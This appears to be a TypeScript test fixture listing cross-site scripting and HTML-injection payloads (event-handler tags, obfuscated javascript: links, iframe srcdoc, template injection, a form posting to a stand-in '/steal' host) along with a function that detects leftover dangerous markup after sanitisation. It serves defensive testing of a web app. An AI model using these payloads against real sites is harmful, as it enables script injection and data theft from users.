// Hostile and awkward server texts. Every test of a text the app shows from a server runs these
// through it: HTML places must neutralise them, text places must show them literally. A payload
// that acts sets `window.__pwned`, opens a dialog or fetches from an outside origin.

export interface Payload {
  name: string;
  text: string;
}

/** An origin no policy of the app names (TEST-NET-3): nothing may be fetched from it. */
export const FOREIGN_ORIGIN = 'http://203.0.113.9';

export const PAYLOADS: readonly Payload[] = [
  { name: 'img onerror', text: '<img src=x onerror="window.__pwned=1;alert(1)">' },
  { name: 'svg onload', text: '<svg onload="window.__pwned=2"><circle r="4"></circle></svg>' },
  { name: 'script tag', text: '<script>window.__pwned=3</script>' },
  { name: 'javascript link', text: '<a href="javascript:window.__pwned=4">Read more</a>' },
  { name: 'spaced javascript link', text: '<a href=" JaVaScRiPt:window.__pwned=5">x</a>' },
  { name: 'encoded javascript link', text: '<a href="&#106;avascript:window.__pwned=6">x</a>' },
  { name: 'data html link', text: '<a href="data:text/html,<script>alert(7)</script>">x</a>' },
  { name: 'iframe', text: '<iframe src="javascript:window.top.__pwned=8"></iframe>' },
  { name: 'iframe srcdoc', text: '<iframe srcdoc="<script>parent.__pwned=9</script>"></iframe>' },
  { name: 'object', text: `<object data="${FOREIGN_ORIGIN}/x.swf"></object>` },
  { name: 'embed', text: `<embed src="${FOREIGN_ORIGIN}/x.swf">` },
  {
    name: 'form',
    text: `<form action="${FOREIGN_ORIGIN}/steal"><button formaction="javascript:window.__pwned=10">Go</button></form>`,
  },
  { name: 'style', text: `<style>body{background:url(${FOREIGN_ORIGIN}/bg.png)}</style>` },
  { name: 'inline style url', text: `<p style="background:url(${FOREIGN_ORIGIN}/p.png)">x</p>` },
  { name: 'base', text: `<base href="${FOREIGN_ORIGIN}/">` },
  { name: 'meta refresh', text: `<meta http-equiv="refresh" content="0;url=${FOREIGN_ORIGIN}">` },
  { name: 'remote image', text: `<img src="${FOREIGN_ORIGIN}/pixel.png" alt="">` },
  { name: 'details ontoggle', text: '<details open ontoggle="window.__pwned=11">x</details>' },
  { name: 'math href', text: '<math><mi href="javascript:window.__pwned=12">x</mi></math>' },
  { name: 'template braces', text: "{{ 7 * 7 }} {{ constructor.constructor('alert(13)')() }}" },
  { name: 'closing markup', text: '</p></div><img src=x onerror="window.__pwned=14">' },
  { name: 'attribute breakout', text: '"><img src=x onerror="window.__pwned=15">' },
  { name: 'right-to-left', text: 'שלום \u202Eevil.exe\u202C مرحبا' },
  { name: 'emoji', text: 'Pothole 🕳️🚗💥 on 5th — “quoted” & <b>bold</b>' },
];

/**
 * What the given places still hold of a payload once the app has made it safe. It runs in the
 * page (Playwright sends its source), so it refers to nothing outside itself.
 */
export function unsafeMarkupOf(places: Element[]): string[] {
  const found: string[] = [];
  const dangerous = 'script, iframe, object, embed, form, base, meta, link, style, frame';
  for (const root of places) {
    for (const element of Array.from(root.querySelectorAll(dangerous)))
      found.push(`<${element.localName}>`);
    for (const element of Array.from(root.querySelectorAll('*'))) {
      for (const attribute of Array.from(element.attributes)) {
        const name = attribute.name.toLowerCase();
        if (name.startsWith('on')) found.push(`${element.localName}[${name}]`);
        const value = attribute.value.replace(/[\s\p{Cc}]/gu, '').toLowerCase();
        if (/^(javascript|vbscript):/.test(value))
          found.push(`${element.localName}[${name}=${attribute.value}]`);
      }
    }
  }
  return found;
}
